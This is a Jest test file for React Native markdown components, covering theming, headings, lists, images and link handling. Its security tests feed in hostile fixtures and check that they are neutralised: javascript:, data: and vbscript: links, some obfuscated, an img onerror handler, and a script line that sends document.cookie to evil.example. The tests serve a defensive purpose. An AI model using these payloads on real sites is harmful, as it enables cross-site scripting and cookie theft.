import { ThemeProvider } from '@shopify/restyle';
import { fireEvent, render, screen } from '@testing-library/react-native';
import type { ReactElement } from 'react';
import { Image, Linking, StyleSheet, Text } from 'react-native';
import type { ReactTestInstance } from 'react-test-renderer';

import { CustomThemeContext, getBaseTheme } from '@/design/theme';
import { LazyMarkdownView } from './LazyMarkdownView';
import { MarkdownText } from './MarkdownText';
import { MarkdownView } from './MarkdownView';

function renderThemed(element: ReactElement, dark = false) {
  const theme = getBaseTheme(dark, 'en');
  render(
    <ThemeProvider theme={theme}>
      <CustomThemeContext.Provider value={{ theme }}>{element}</CustomThemeContext.Provider>
    </ThemeProvider>,
  );
  return theme;
}

/** The innermost text element showing exactly `text`, and its style as laid over its parents'. */
function textStyle(text: string) {
  return StyleSheet.flatten(screen.getByText(text).props.style);
}

/** The nearest layout container around an element. */
function closestView(node: ReactTestInstance | null): ReactTestInstance {
  let current = node?.parent ?? null;
  while (current && (current.type as unknown) !== 'View') current = current.parent;
  if (!current) throw new Error('no enclosing view');
  return current;
}

let openURL: jest.SpyInstance;
beforeEach(() => {
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
afterEach(() => openURL.mockRestore());

describe('MarkdownView', () => {
  it('draws text-black by default, text-primary on request, and a given colour over both', () => {
    const dark = renderThemed(<MarkdownView markdown="Plain words" />, true);
    expect(textStyle('Plain words').color).toBe(dark.styles.text['text-black']);
    screen.unmount();

    renderThemed(<MarkdownView markdown="Plain words" isTextPrimary />, true);
    expect(textStyle('Plain words').color).toBe(dark.styles.text['text-primary']);
    screen.unmount();

    renderThemed(<MarkdownView markdown="Plain words" isTextPrimary color="black" />, true);
    expect(textStyle('Plain words').color).toBe('black');
  });

  it('uses the regular family for text and the bold family for headings and strong words', () => {
    const theme = renderThemed(<MarkdownView markdown={'## Title\n\nSome **strong** text'} />);
    const regular = theme.font.body['body1 - regular  (0%)'].fontFamily;
    const bold = theme.font.body['body2 - bold  (0%)'].fontFamily;
    expect(textStyle('Title').fontFamily).toBe(bold);
    expect(textStyle('strong').fontFamily).toBe(bold);
    expect(StyleSheet.flatten(screen.getByText(/Some/).props.style).fontFamily).toBe(regular);
  });

  it('gives headings 2 to 6 a custom size while heading 1 keeps its own', () => {
    renderThemed(
      <MarkdownView
        markdown={'# H1\n\n## H2\n\n### H3\n\n#### H4\n\n##### H5\n\n###### H6'}
        customTextStyle={{ fontSize: 15 }}
      />,
    );
    expect(textStyle('H1').fontSize).toBe(32);
    for (const heading of ['H2', 'H3', 'H4', 'H5', 'H6']) {
      expect(textStyle(heading).fontSize).toBe(15);
    }
  });

  it('shows two words joined by a line-break tag on two lines', () => {
    renderThemed(<MarkdownView markdown="first<br>second" />);
    expect(screen.getByText('first\nsecond')).toBeTruthy();
  });

  it('renders nothing for blanks and line breaks, or no source', () => {
    renderThemed(<MarkdownView markdown={'  \n\n   \n'} />);
    expect(screen.getByTestId('markdown-body').children).toHaveLength(0);
    screen.unmount();
    renderThemed(<MarkdownView />);
    expect(screen.getByTestId('markdown-body').children).toHaveLength(0);
  });

  it("sets an item's text beside its bullet and gives its further paragraphs the list style", () => {
    renderThemed(<MarkdownView markdown={'Intro - first step\n\n  more detail'} />);
    expect(screen.getByText('\u2022')).toBeTruthy();
    const content = closestView(screen.getByText('first step'));
    expect(StyleSheet.flatten(content.props.style)).toMatchObject({ flex: 1 });
    expect(StyleSheet.flatten(closestView(content.parent).props.style)).toMatchObject({ flexDirection: 'row' });
    expect(StyleSheet.flatten(closestView(screen.getByText('more detail')).props.style)).toEqual({
      flexDirection: 'row',
      flexWrap: 'wrap',
      justifyContent: 'flex-start',
      marginVertical: 5,
      width: '100%',
    });
    screen.unmount();

    renderThemed(<MarkdownText markdown={'- first step\n\n  more detail'} />);
    expect(StyleSheet.flatten(closestView(screen.getByText('more detail')).props.style)).toMatchObject({
      marginTop: 10,
      marginBottom: 10,
    });
  });

  it('shows a picture by its description only and loads nothing', () => {
    const theme = renderThemed(
      <MarkdownView
        markdown={
          'Look ![a calm lake](https://x.org/p.png) and [![a map](https://x.org/m.png)](https://example.com/map)'
        }
      />,
    );
    expect(textStyle('a calm lake').color).toBe(theme.styles.text['text-black']);
    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
    expect(
      screen.UNSAFE_root.findAll((node) => typeof node.type === 'string' && node.props.source != null),
    ).toHaveLength(0);
    fireEvent.press(screen.getByRole('link', { name: 'a map' }));
    expect(openURL).toHaveBeenCalledWith('https://example.com/map');
  });

  it('opens permitted links and hands them to the screen first', () => {
    const onLinkPress = jest.fn(() => true);
    renderThemed(<MarkdownView markdown="Read [the guide](https://example.com/guide) now" onLinkPress={onLinkPress} />);
    fireEvent.press(screen.getByRole('link', { name: 'the guide' }));
    expect(onLinkPress).toHaveBeenCalledWith('https://example.com/guide');
    expect(openURL).toHaveBeenCalledWith('https://example.com/guide');
  });

  it('makes hostile links plain text that nothing can open', () => {
    const onLinkPress = jest.fn(() => true);
    renderThemed(
      <MarkdownView
        markdown={'[one](javascript:alert(1)) [two](JAVA%0ASCRIPT:x) [three](data:text/html,x) <vbscript:alert(3)>'}
        onLinkPress={onLinkPress}
      />,
    );
    expect(screen.queryAllByRole('link')).toHaveLength(0);
    for (const label of ['one', 'two', 'three']) {
      fireEvent.press(screen.getByText(label));
    }
    expect(onLinkPress).not.toHaveBeenCalled();
    expect(openURL).not.toHaveBeenCalled();
  });

  it('never shows or keeps script, handlers or markup from raw HTML', () => {
    renderThemed(
      <MarkdownView
        markdown={
          'Hello <script>fetch("https://evil.example/"+document.cookie)</script> there\n\n' +
          '<img src="x" onerror="alert(1)">\n\n<style>*{display:none}</style>Bye'
        }
      />,
    );
    const shown = screen.UNSAFE_getAllByType(Text).map((node) => {
      const children = node.props.children;
      return Array.isArray(children) ? children.filter((c) => typeof c === 'string').join('') : String(children);
    });
    const all = shown.join(' ');
    expect(all).toContain('Hello');
    expect(all).toContain('Bye');
    expect(all).not.toMatch(/script|cookie|fetch|display:none/);
  });
});

describe('MarkdownText', () => {
  it('draws text, headings and rules in text-primary of the active mode, source unchanged', () => {
    const theme = renderThemed(<MarkdownText markdown={'# Head\n\nBody ## not a heading\n\n---'} />, true);
    const primary = theme.styles.text['text-primary'];
    expect(textStyle('Head').color).toBe(primary);
    expect(textStyle('Body ## not a heading').color).toBe(primary);
    expect(StyleSheet.flatten(screen.getByTestId('markdown-hr').props.style).backgroundColor).toBe(primary);
  });

  it('has no link handler of its own but still refuses unsafe links', () => {
    renderThemed(<MarkdownText markdown="[ok](https://example.com) [bad](&#106;avascript:alert(1))" />);
    expect(screen.getAllByRole('link')).toHaveLength(1);
    fireEvent.press(screen.getByText('bad'));
    expect(openURL).not.toHaveBeenCalled();
    fireEvent.press(screen.getByText('ok'));
    expect(openURL).toHaveBeenCalledWith('https://example.com');
  });

  it('frames quotes and code in the theme stroke of the mode, with no fill that could hide the text', () => {
    const theme = renderThemed(<MarkdownText markdown={'> quoted\n\nsay `inline`\n\n```\nblock\n```'} />, true);
    const framed = screen.UNSAFE_root.findAll(
      (node) => typeof node.type === 'string' && StyleSheet.flatten(node.props.style)?.borderColor !== undefined,
    );
    expect(framed.length).toBeGreaterThanOrEqual(3);
    for (const node of framed) {
      const style = StyleSheet.flatten(node.props.style);
      expect(style.borderColor).toBe(theme.styles.stroke['stroke-primary']);
      expect(style.backgroundColor ?? 'transparent').toBe('transparent');
    }
    expect(textStyle('inline').color).toBe(theme.styles.text['text-primary']);
    expect(textStyle('block').color).toBe(theme.styles.text['text-primary']);
  });
});

describe('LazyMarkdownView', () => {
  it('draws nothing until its code is there, then the same markdown with the same link handling', async () => {
    const onLinkPress = jest.fn(() => false);
    renderThemed(
      <LazyMarkdownView
        markdown={'**Rest** well, see [the guide](https://example.com/guide)'}
        onLinkPress={onLinkPress}
      />,
    );
    expect(screen.queryByText('Rest')).toBeNull();
    expect(await screen.findByText('Rest')).toBeTruthy();
    fireEvent.press(screen.getByRole('link', { name: 'the guide' }));
    expect(onLinkPress).toHaveBeenCalledWith('https://example.com/guide');
    expect(openURL).not.toHaveBeenCalled();
  });
});
